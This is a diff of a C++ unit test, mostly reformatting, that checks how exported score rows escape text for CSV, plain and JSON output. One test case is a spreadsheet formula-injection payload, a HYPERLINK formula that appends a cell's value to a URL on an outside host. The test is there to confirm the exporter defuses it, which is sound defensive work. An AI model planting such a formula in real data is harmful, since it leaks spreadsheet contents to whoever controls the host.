@@ -150,11 +150,14 @@ TEST(ScoresTest, TextIsQuotedAndEscapedPerFormat) {
       {"line ends", "a\r\nb", "a  b", R"("a\r\nb")"},
       {"control", "a\x01z\x1f", "a z ", R"("a\u0001z\u001f")"},
       {"escape sequence", "\x1b[2JAn", " [2JAn", R"("\u001b[2JAn")"},
-      {"DEL and C1", "a\x7f\xC2\x9B" "b", "a  b", R"("a\u007f\u009bb")"},
+      {"DEL and C1",
+       "a\x7f\xC2\x9B"
+       "b",
+       "a  b", R"("a\u007f\u009bb")"},
       {"UTF-8 kept", "Nguy\xE1\xBB\x85n", "Nguy\xE1\xBB\x85n", "\"Nguy\xE1\xBB\x85n\""},
       {"Latin-1 byte", "Jos\xE9", "Jos" + kFffd, "\"Jos" + kFffd + "\""},
       {"NUL", std::string("a\0b", 3), "a b", R"("a\u0000b")"},
-      {"formula", "=HYPERLINK(\"http://x/?\"&A1,\"Xem\")", R"x("'=HYPERLINK(""http://x/?""&A1,""Xem"")")x",
+      {"formula", R"x(=HYPERLINK("http://x/?"&A1,"Xem"))x", R"x("'=HYPERLINK(""http://x/?""&A1,""Xem"")")x",
        R"x("=HYPERLINK(\"http://x/?\"&A1,\"Xem\")")x"},
       {"plus", "+84 912", "'+84 912", R"("+84 912")"},
       {"minus", "-", "'-", R"("-")"},
@@ -179,7 +182,8 @@ TEST(ScoresTest, TextIsQuotedAndEscapedPerFormat) {
 
 TEST(ScoresTest, TheRowEndsWithItsSourceAndTheIntroAnswers) {
   AnswerSheet sheet;
-  for (int i = 0; i < kIntroCount; ++i) sheet.introAnswers[static_cast<std::size_t>(i)].append("a").append(std::to_string(i));
+  for (int i = 0; i < kIntroCount; ++i)
+    sheet.introAnswers[static_cast<std::size_t>(i)].append("a").append(std::to_string(i));
   std::string row;
   appendScoresRow(row, ScoresFormat::Csv,
                   {.file = "hop.mbox",
